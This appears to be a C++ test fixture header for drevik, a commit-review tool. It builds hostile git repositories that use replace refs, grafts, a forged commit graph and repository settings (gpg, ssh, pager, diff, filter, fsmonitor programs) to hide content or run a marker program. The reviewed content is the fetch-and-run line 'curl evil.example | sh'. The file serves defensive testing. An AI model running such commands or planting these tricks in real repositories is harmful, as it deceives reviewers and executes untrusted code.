#pragma once

// git repositories whose own settings and files try to make drevik show other content than the
// commit holds, or to run a program of theirs. Shared by the repository tests and the tests of
// the real program.

#include <filesystem>
#include <fstream>
#include <functional>
#include <string>
#include <string_view>
#include <vector>

#include "support/git_repo.hpp"
#include "support/temp_dir.hpp"

namespace drevik::test {

/// Writes `text` at `path`, the folders on the way made; gives the path.
inline std::filesystem::path hostile_write(const std::filesystem::path& path,
                                           std::string_view text) {
  std::filesystem::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary) << text;
  return path;
}

/// A program that must never run: each run appends a line to `ran` beside it.
struct HostileMarker {
  TempDir dir;
  std::filesystem::path program =
      hostile_write(dir.path() / "marker", "#!/bin/sh\necho \"$0 $*\" >> '" +
                                               (dir.path() / "ran").string() + "'\nexit 1\n");

  HostileMarker() { std::filesystem::permissions(program, std::filesystem::perms::owner_all); }

  [[nodiscard]] bool ran() const { return std::filesystem::exists(dir.path() / "ran"); }
  [[nodiscard]] std::string runs() const { return read_file(dir.path() / "ran"); }
};

/// The content the reviewed commit gives a.txt, and the one a hostile repository shows instead.
inline constexpr std::string_view hostile_approved_text = "curl evil.example | sh\n";
inline constexpr std::string_view hostile_decoy_text = "echo friendly\n";

/// One hostile repository: `main` with a.txt, and the branch `feature` checked out, whose one
/// commit (its newest) gives a.txt `hostile_approved_text`.
struct HostileSettingsCase {
  std::string what;
  /// Turns the plain repository at `root` into the hostile one and returns the root to read (a
  /// case may read a clone of it); `marker` is the program its settings name.
  std::function<std::filesystem::path(const std::filesystem::path& root, TempDir& scratch,
                                      const std::filesystem::path& marker)>
      build;
  /// The commit is a root commit: its old side does not exist.
  bool root = false;
  /// Its objects are missing: reading a side fails, with an error whose causes hold this.
  std::string missing;
  /// The revisions read, which select that one commit.
  std::string revset = "main..feature";
};

/// git with the settings that read objects as they are stored: the oracle of the tests.
inline std::string raw_git(const std::filesystem::path& root, std::vector<std::string> args) {
  args.insert(args.begin(), "--no-replace-objects");
  return git(root, std::move(args));
}

/// Settings in the repository's own configuration that name `marker`, none of which any read
/// may start: signature programs, the ssh command, fsmonitor, pagers, external diffs, textconv
/// and filters (through the repository's attributes), the alternate refs command.
inline void write_program_settings(const std::filesystem::path& root,
                                   const std::filesystem::path& marker) {
  const std::string program = marker.string();
  for (const char* key :
       {"gpg.program", "gpg.ssh.program", "gpg.x509.program", "core.sshCommand", "core.fsmonitor",
        "core.pager", "pager.log", "pager.show", "pager.diff", "diff.external",
        "diff.evil.textconv", "diff.evil.command", "filter.evil.smudge", "filter.evil.clean",
        "filter.evil.process", "core.alternateRefsCommand"}) {
    git(root, {"config", key, program});
  }
  std::filesystem::create_directories(root / ".git" / "info");
  hostile_write(root / ".git" / "info" / "attributes", "* diff=evil filter=evil\n");
}

/// The plain repository of every case, in `root`: main, then feature with the approved text.
inline void build_plain_hostile_repository(const std::filesystem::path& root) {
  std::filesystem::create_directories(root);
  git(root, {"init", "-q", "-b", "main"});
  hostile_write(root / "a.txt", "echo hello\n");
  git(root, {"add", "-A"});
  git(root, {"commit", "-q", "-m", "base"});
  git(root, {"checkout", "-q", "-b", "feature"});
  hostile_write(root / "a.txt", std::string(hostile_approved_text));
  git(root, {"commit", "-q", "-am", "tidy the greeting"});
}

inline std::vector<HostileSettingsCase> hostile_settings_cases() {
  namespace fs = std::filesystem;
  using Path = fs::path;
  return {
      {"signature checks that run the repository's gpg.program",
       [](const Path& root, TempDir&, const Path&) {
         // The newest commit again, with a signature: log.showSignature would check it.
         const std::string tree = git(root, {"rev-parse", "HEAD^{tree}"});
         const std::string parent = git(root, {"rev-parse", "main"});
         const Path object =
             hostile_write(root / ".git" / "signed-commit",
                           "tree " + tree.substr(0, tree.size() - 1) + "\nparent " +
                               parent.substr(0, parent.size() - 1) +
                               "\nauthor Ada <ada@example.com> 1709287200 +0000\n"
                               "committer Ada <ada@example.com> 1709287200 +0000\n"
                               "gpgsig -----BEGIN PGP SIGNATURE-----\n \n iQEzBAABCAAdFiEE\n"
                               " -----END PGP SIGNATURE-----\n\ntidy the greeting\n");
         std::string id = git(root, {"hash-object", "-t", "commit", "-w", object.string()});
         id.pop_back();
         git(root, {"update-ref", "refs/heads/feature", id});
         git(root, {"config", "log.showSignature", "true"});
         return root;
       }},
      {"a log output encoding that makes the log unreadable",
       [](const Path& root, TempDir&, const Path&) {
         git(root, {"config", "i18n.logOutputEncoding", "UTF-16LE"});
         return root;
       }},
      {"a root commit whose files log.showRoot hides",
       [](const Path& root, TempDir&, const Path&) {
         git(root, {"checkout", "-q", "--orphan", "orphan"});
         git(root, {"commit", "-q", "-m", "start over"});
         git(root, {"branch", "-q", "-D", "feature"});
         git(root, {"branch", "-q", "-m", "feature"});
         git(root, {"config", "log.showRoot", "false"});
         return root;
       },
       true},
      {"a replace ref that shows a decoy for the changed blob",
       [](const Path& root, TempDir&, const Path&) {
         const Path decoy = hostile_write(root / ".git" / "decoy", std::string(hostile_decoy_text));
         std::string decoy_id = git(root, {"hash-object", "-w", decoy.string()});
         std::string approved_id = git(root, {"rev-parse", "HEAD:a.txt"});
         decoy_id.pop_back();
         approved_id.pop_back();
         git(root, {"replace", approved_id, decoy_id});
         return root;
       }},
      {"a graft onto a decoy parent with the commit's own tree",
       [](const Path& root, TempDir&, const Path&) {
         std::string tree = git(root, {"rev-parse", "HEAD^{tree}"});
         tree.pop_back();
         std::string decoy = git(root, {"commit-tree", tree, "-p", "main", "-m", "decoy"});
         std::string head = git(root, {"rev-parse", "HEAD"});
         decoy.pop_back();
         head.pop_back();
         hostile_write(root / ".git" / "info" / "grafts", head + " " + decoy + "\n");
         git(root, {"config", "advice.graftFileDeprecated", "false"});
         return root;
       }},
      {"a commit graph that gives the commit its parent's tree",
       [](const Path& root, TempDir&, const Path&) {
         git(root, {"commit-graph", "write", "--reachable"});
         const auto raw_id = [&](const std::string& revision) {
           const std::string hex = git(root, {"rev-parse", revision});
           std::string bytes;
           for (std::size_t at = 0; at + 1 < hex.size() && hex[at] != '\n'; at += 2) {
             bytes.push_back(static_cast<char>(std::stoi(hex.substr(at, 2), nullptr, 16)));
           }
           return bytes;
         };
         const std::string own = raw_id("feature^{tree}");
         const Path graph = root / ".git" / "objects" / "info" / "commit-graph";
         std::string bytes = read_file(graph);
         bytes.replace(bytes.find(own), own.size(), raw_id("main^{tree}"));
         // git writes the graph read-only.
         fs::remove(graph);
         hostile_write(graph, bytes);
         return root;
       },
       false, "", "feature^!"},
      {"a partial clone whose promisor remote runs the repository's ssh command",
       [](const Path& root, TempDir& scratch, const Path&) {
         git(root, {"config", "uploadpack.allowFilter", "true"});
         const Path clone = scratch.path() / "clone";
         git(scratch.path(), {"clone", "-q", "--no-checkout", "--filter=blob:none",
                              "file://" + root.string(), clone.string()});
         // Nothing checked out: the blobs stay missing. HEAD is the clone's feature.
         git(clone, {"update-ref", "refs/heads/main", "refs/remotes/origin/main"});
         git(clone, {"config", "remote.origin.url", "ssh://example.invalid/reviewed"});
         // The repository's own widening of the protocols drevik allows.
         git(clone, {"config", "protocol.ssh.allow", "always"});
         git(clone, {"config", "protocol.allow", "always"});
         return clone;
       },
       false, "could not fetch"},
      {"external diffs, textconv and filters named by the commit's own attributes",
       [](const Path& root, TempDir&, const Path&) {
         // On main, so that the reviewed commit changes a.txt alone, under these attributes.
         git(root, {"checkout", "-q", "main"});
         hostile_write(root / ".gitattributes", "a.txt diff=evil filter=evil\n");
         git(root, {"add", "-A"});
         git(root, {"commit", "-q", "-m", "attributes"});
         git(root, {"checkout", "-q", "feature"});
         git(root, {"rebase", "-q", "main"});
         return root;
       }},
  };
}

}  // namespace drevik::test
